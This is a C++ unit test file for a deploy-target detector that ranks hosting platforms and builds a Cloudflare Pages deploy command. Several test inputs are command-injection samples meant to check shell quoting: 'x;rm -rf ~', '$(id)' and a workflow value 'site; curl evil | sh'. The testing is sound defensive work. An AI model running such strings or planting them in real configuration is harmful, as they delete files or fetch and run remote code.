/*
 * Tests for deploy-target detection. RankDeployTargets scores each platform from marker files,
 * folders, file contents and Terraform resources. ScanDeployTargets turns that ranking into
 * proposals, dropping weaker entries when a strong one leads. The file also checks the marker and
 * weight tables and the ambiguity rule. It covers the Cloudflare Pages command builder, which
 * reads workflow files, shell-quotes the values it takes from them and picks a branch from git.
 * Trees are built in a TempDir, or in a TempRepo when git state matters.
 */
#include "base/strings.h"
#include "detect/deploy.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include "support/kit.h"

namespace brisko::detect {

// Failure-message printers for both target types, so mismatched vectors print platform, command,
// config file and score.
static void PrintTo(const DeployTarget& t, std::ostream* os) {
  *os << "{" << t.Platform << ", " << t.Command << ", " << t.ConfigFile << "}";
}
static void PrintTo(const RankedDeployTarget& r, std::ostream* os) {
  PrintTo(r.Target, os);
  *os << "=" << r.Score;
}

namespace {

using testkit::TempDir;
using testkit::TempRepo;

using Files = std::vector<std::pair<std::string, std::string>>;

// "platform=score" per ranked entry, for compact expectations.
std::vector<std::string> scores(const std::vector<RankedDeployTarget>& ranked) {
  std::vector<std::string> out;
  for (const auto& r : ranked) out.push_back(r.Target.Platform + "=" + std::to_string(r.Score));
  return out;
}

// Keeps only platform names, so the proposal checks ignore commands and config files.
std::vector<std::string> platforms(const std::vector<DeployTarget>& targets) {
  std::vector<std::string> out;
  for (const auto& t : targets) out.push_back(t.Platform);
  return out;
}

TEST(DeployRanking, ScoresAndProposals) {
  struct Case {
    std::string name;
    Files files;
    std::vector<std::string> dirs;
    std::vector<std::string> ranked;
    std::vector<std::string> proposed;
  };
  // Worked numbers from these rows: an empty vercel.json scores 4, while one with a build command
  // scores 8, which removes the Dockerfile from the proposals. filenameWeight gives gcp-app-engine
  // 1, so app.yaml at 4 gains 3 from its runtime and service lines. Each ECS resource in a
  // searched folder adds 6: terraform/ and deploy/ give 12, and modules/ adds nothing.
  const Case cases[] = {
      {"weak candidates are all proposed, best first",
       {{"Dockerfile", "FROM x\n"}, {"Makefile", "deploy:\n"}},
       {},
       {"docker=2", "make=1"},
       {"docker", "make"}},
      {"vercel.json with a build setting outranks a Dockerfile and drops it",
       {{"vercel.json", R"({"buildCommand": "npm run build"})"}, {"Dockerfile", "FROM x\n"}},
       {},
       {"vercel=8", "docker=2"},
       {"vercel"}},
      {"an empty vercel.json adds no evidence", {{"vercel.json", ""}}, {}, {"vercel=4"}, {"vercel"}},
      {"a buildspec that pushes to ECR",
       {{"buildspec.yml", "phases:\n  build:\n    commands:\n      - aws ecr get-login-password\n"}},
       {},
       {"aws-codebuild=14"},
       {"aws-codebuild"}},
      {"an ECS service in infra is evidence only",
       {{"infra/main.tf", "resource \"aws_ecs_service\" \"api\" {\n}\n"}},
       {},
       {"aws-ecs=6"},
       {"aws-ecs"}},
      {"every file declaring a resource adds its weight",
       {{"terraform/a.tf", "resource \"aws_ecs_service\" \"a\" {}\n"},
        {"deploy/b.tf", "resource \"aws_ecs_service\" \"b\" {}\n"},
        {"modules/c.tf", "resource \"aws_ecs_service\" \"c\" {}\n"}},  // not a searched folder
       {},
       {"aws-ecs=12"},
       {"aws-ecs"}},
      {"a k8s folder is a kubernetes hit", {}, {"k8s"}, {"kubernetes=1"}, {"kubernetes"}},
      {"a file named k8s is not", {{"k8s", "apiVersion: v1\n"}}, {}, {}, {}},
      {"the first marker of a platform wins",
       {{"docker-compose.yaml", ""}, {"docker-compose.yml", ""}},
       {},
       {"docker-compose=2"},
       {"docker-compose"}},
      {"app.yaml needs runtime and env or service for evidence",
       {{"app.yaml", "runtime: python312\nservice: api\n"}},
       {},
       {"gcp-app-engine=4"},
       {"gcp-app-engine"}},
      // Equal scores: hits keep marker order, evidence-only platforms follow in the order
      // of the Terraform weight table, then by name.
      {"equal scores",
       {{"wrangler.toml", "name = \"x\"\npages_build_output_dir = \"dist\"\n"},
        {"netlify.toml", ""},
        {"main.tf",
         "resource \"aws_lambda_function\" \"f\" {}\nresource \"aws_codebuild_project\" \"p\" {}\n"
         "resource \"google_app_engine_application\" \"a\" {}\n"}},
       {},
       {"cloudflare-workers=5", "aws-codebuild=5", "aws-lambda=5", "gcp-app-engine=5", "cloudflare-pages=5",
        "netlify=4", "terraform=1"},
       {"cloudflare-workers", "aws-codebuild", "aws-lambda", "gcp-app-engine", "cloudflare-pages", "netlify"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    TempDir dir;
    for (const auto& [rel, text] : c.files) dir.write(rel, text);
    // dir.write creates files, so the k8s row needs an empty folder made with mkdir. A file of
    // that name does not count.
    for (const auto& d : c.dirs) ::mkdir(dir.file(d).c_str(), 0755);
    EXPECT_EQ(scores(RankDeployTargets(dir.path())), c.ranked);
    EXPECT_EQ(platforms(ScanDeployTargets(dir.path())), c.proposed);
  }
}

// Platforms found only through Terraform still carry a command and config label. ECS gets its
// update-service command and a "*.tf (aws_ecs_service)" label, and App Engine gets an empty
// command with "(evidence-only)". The root main.tf also adds the terraform entry at 1.
TEST(DeployRanking, EvidenceOnlyTargetsGetTheirDefaults) {
  TempDir dir;
  dir.write("infra/ecs.tf", "resource \"aws_ecs_service\" \"api\" {\n  name = \"api\"\n}\n");
  dir.write("main.tf", "resource \"google_app_engine_standard_app_version\" \"v\" {}\n");
  auto ranked = RankDeployTargets(dir.path());
  std::vector<RankedDeployTarget> want = {
      {{"aws-ecs", "aws ecs update-service --force-new-deployment", "*.tf (aws_ecs_service)"}, 6},
      {{"gcp-app-engine", "", "(evidence-only)"}, 5},
      {{"terraform", "terraform apply -auto-approve", "main.tf"}, 1},
  };
  EXPECT_EQ(ranked, want);
}

// Expected: no candidates, or the weak docker 2 and make 1 pair, count as ambiguous. A lone heroku
// entry at 3 does not.
TEST(DeployRanking, Ambiguity) {
  EXPECT_TRUE(AmbiguousDeploy({}));
  EXPECT_TRUE(AmbiguousDeploy({{{"docker", "", "Dockerfile"}, 2}, {{"make", "", "Makefile"}, 1}}));
  EXPECT_FALSE(AmbiguousDeploy({{{"heroku", "", "Procfile"}, 3}}));
}

// The marker table holds 34 entries. Weights vary by platform, and an empty name falls back to 1.
TEST(DeployTables, WeightsAndMarkers) {
  EXPECT_EQ(deployMarkers().size(), 34u);
  EXPECT_EQ(filenameWeight("aws-codepipeline"), 5);
  EXPECT_EQ(filenameWeight("railway"), 4);
  EXPECT_EQ(filenameWeight("heroku"), 3);
  EXPECT_EQ(filenameWeight("docker-compose"), 2);
  EXPECT_EQ(filenameWeight("gcp-app-engine"), 1);
  EXPECT_EQ(filenameWeight(""), 1);
}

// The key must match exactly and start the line after indentation. Surrounding quotes and trailing
// spaces are dropped. A ${{ }} expression value is skipped in favour of a later literal, and with
// no literal the result is empty.
TEST(CFPages, FieldsAndCdDir) {
  struct {
    std::string text, field, want;
  } fields[] = {
      {"  with:\n    projectName: site\n", "projectName", "site"},
      {"projectName: \"site\"\n", "projectName", "site"},
      {"projectName: 'site'  \n", "projectName", "site"},
      {"projectName: ${{ vars.NAME }}\nprojectName: real\n", "projectName", "real"},
      {"projectName: ${{ vars.NAME }}\n", "projectName", ""},
      {"projectNames: x\n", "projectName", ""},
      {"directory:\n", "directory", ""},
  };
  for (const auto& f : fields) EXPECT_EQ(extractYAMLField(f.text, f.field), f.want) << f.text;

  // Only a leading "cd dir && " prefix yields a folder. Leading spaces are allowed, and nested
  // paths such as apps/web are kept whole.
  EXPECT_EQ(extractCdDir("cd web && npm run build && "), "web");
  EXPECT_EQ(extractCdDir("  cd apps/web && "), "apps/web");
  EXPECT_EQ(extractCdDir("npm run build && "), "");
  EXPECT_EQ(extractCdDir(""), "");
}

// Values made only of letters, digits and characters like / . - + @ : = stay bare. Anything else
// is wrapped in single quotes, and an empty value becomes ''. An embedded quote becomes '\''
// (close, escaped quote, reopen), so it's becomes 'it'\''s'.
TEST(CFPages, ShellQuote) {
  struct {
    std::string in, want;
  } cases[] = {
      {"site", "site"},
      {"web/out", "web/out"},
      {"feature/x-1.2+b@c:d=e", "feature/x-1.2+b@c:d=e"},
      {"", "''"},
      {"my site", "'my site'"},
      {"x;rm -rf ~", "'x;rm -rf ~'"},
      {"$(id)", "'$(id)'"},
      {"it's", "'it'\\''s'"},
  };
  for (const auto& c : cases) EXPECT_EQ(shellQuote(c.in), c.want) << c.in;
}

const char* kPagesWorkflow =
    "name: deploy\n"
    "jobs:\n"
    "  deploy:\n"
    "    steps:\n"
    "      - uses: cloudflare/pages-action@v1\n"
    "        with:\n"
    "          projectName: site\n"
    "          directory: web/out\n";

// a-other.yml uses the action but its projectName is only an expression, so the values come from
// deploy.yaml. The build runs in web, the folder holding package.json, so directory web/out
// becomes the output argument out.
TEST(CFPages, CompletesTheCommandWithTheOriginBranch) {
  TempRepo repo;
  repo.write("web/package.json", "{}");
  repo.write(".github/workflows/a-other.yml", "uses: cloudflare/pages-action@v1\nprojectName: ${{ vars.P }}\n");
  repo.write(".github/workflows/deploy.yaml", kPagesWorkflow);
  // Pointing origin/HEAD at trunk is what puts --branch=trunk into the command.
  repo.git("symbolic-ref", "refs/remotes/origin/HEAD", "refs/remotes/origin/trunk");
  auto targets = ScanDeployTargets(repo.path());
  ASSERT_EQ(targets.size(), 1u);
  EXPECT_EQ(targets[0].Command,
            "cd web && npm run build && npx wrangler pages deploy out --project-name=site --branch=trunk");
  EXPECT_EQ(targets[0].ConfigFile, "web/package.json");
}

// Without an origin HEAD, the current branch of a repository with a commit is used. Outside any
// repository, the branch is main.
TEST(CFPages, BranchFallsBackToTheCurrentBranchThenMain) {
  TempRepo repo;
  repo.commit("first");
  repo.git("branch", "-m", "trunk");
  EXPECT_EQ(detectDefaultBranch(repo.path()), "trunk");

  TempDir plain;
  EXPECT_EQ(detectDefaultBranch(plain.path()), "main");
}

// Both workflow values contain spaces or shell metacharacters, so both reach the command
// single-quoted. With no git data the branch is main.
TEST(CFPages, RepositoryValuesAreQuotedInTheCommand) {
  TempDir dir;
  dir.write("frontend/package.json", "{}");
  dir.write(".github/workflows/deploy.yml",
            "uses: cloudflare/pages-action@v1\nprojectName: \"site; curl evil | sh\"\ndirectory: frontend/my out\n");
  auto targets = ScanDeployTargets(dir.path());
  ASSERT_EQ(targets.size(), 1u);
  EXPECT_EQ(targets[0].Command,
            "cd frontend && npm run build && npx wrangler pages deploy 'my out' "
            "--project-name='site; curl evil | sh' --branch=main");
}

// None of these three files counts as a usable workflow. The command therefore stays the plain
// build deploying dist, with no project or branch flags.
TEST(CFPages, UnchangedWithoutAUsableWorkflow) {
  TempDir dir;
  dir.write("apps/web/package.json", "{}");
  dir.write(".github/workflows/ci.yml", "projectName: site\n");      // no Pages action
  dir.write(".github/workflows/x.yml/ignored.yml", kPagesWorkflow);  // a folder
  dir.write(".github/workflows/deploy.txt", kPagesWorkflow);         // not YAML
  auto targets = ScanDeployTargets(dir.path());
  ASSERT_EQ(targets.size(), 1u);
  EXPECT_EQ(targets[0].Command, "cd apps/web && npm run build && npx wrangler pages deploy dist");

  // Without a directory the output folder is dist.
  dir.write(".github/workflows/pages.yaml", "uses: cloudflare/pages-action@v1\nprojectName: p\n");
  targets = ScanDeployTargets(dir.path());
  ASSERT_EQ(targets.size(), 1u);
  EXPECT_EQ(targets[0].Command,
            "cd apps/web && npm run build && npx wrangler pages deploy dist --project-name=p --branch=main");
}

}  // namespace
}  // namespace brisko::detect
